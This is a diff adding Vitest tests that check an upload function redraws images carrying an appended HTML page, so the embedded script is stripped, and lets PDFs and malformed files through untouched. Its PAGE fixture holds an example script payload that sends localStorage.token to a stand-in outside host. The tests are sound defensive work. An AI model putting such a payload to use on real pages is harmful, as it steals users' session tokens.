@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { photoForUpload, uniqueJpegName } from './media_files';
+import { attachmentForUpload, photoForUpload, uniqueJpegName } from './media_files';
 
 /** A JPEG of the given size, with an EXIF segment carrying a GPS tag's text put in after its start. */
 async function jpegWithExif(width: number, height: number): Promise<Blob> {
@@ -45,5 +45,39 @@ describe('file names of thumbnails and temporary files', () => {
     const odd = uniqueJpegName('../IMG 1.HEIC/');
     expect(odd).toMatch(/^[A-Za-z0-9_-]+\.jpg$/);
     expect(odd).not.toContain('..');
+  });
+});
+
+describe('an attachment as it leaves the device', () => {
+  const PAGE = '<html><body><script>fetch("https://elsewhere.example/?t="+localStorage.token)</script>';
+  const picture = async (type: 'image/png' | 'image/jpeg' | 'image/webp') => {
+    const canvas = new OffscreenCanvas(40, 30);
+    const c = canvas.getContext('2d')!;
+    c.fillStyle = '#37a';
+    c.fillRect(0, 0, 40, 30);
+    return canvas.convertToBlob({ type });
+  };
+  const size = async (b: Blob) => {
+    const bitmap = await createImageBitmap(b);
+    return [bitmap.width, bitmap.height];
+  };
+
+  it.each(['image/png', 'image/jpeg', 'image/webp'] as const)(
+    'a %s that is also a page is drawn anew in its own format: the page is not sent',
+    async (type) => {
+      const polyglot = new Blob([await picture(type), PAGE], { type });
+      expect(await text(polyglot)).toContain('<script>');
+      const sent = await attachmentForUpload(polyglot);
+      expect(await text(sent)).not.toContain('<script>');
+      expect(sent.type).toBe(type);
+      expect(await size(sent)).toEqual([40, 30]);
+    },
+  );
+
+  it('sends a PDF, and a file that only starts like a picture, as they are', async () => {
+    const pdf = new Blob(['%PDF-1.4\n', PAGE]);
+    expect(await attachmentForUpload(pdf)).toBe(pdf);
+    const broken = new Blob([new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), PAGE]);
+    expect(await attachmentForUpload(broken)).toBe(broken);
   });
 });
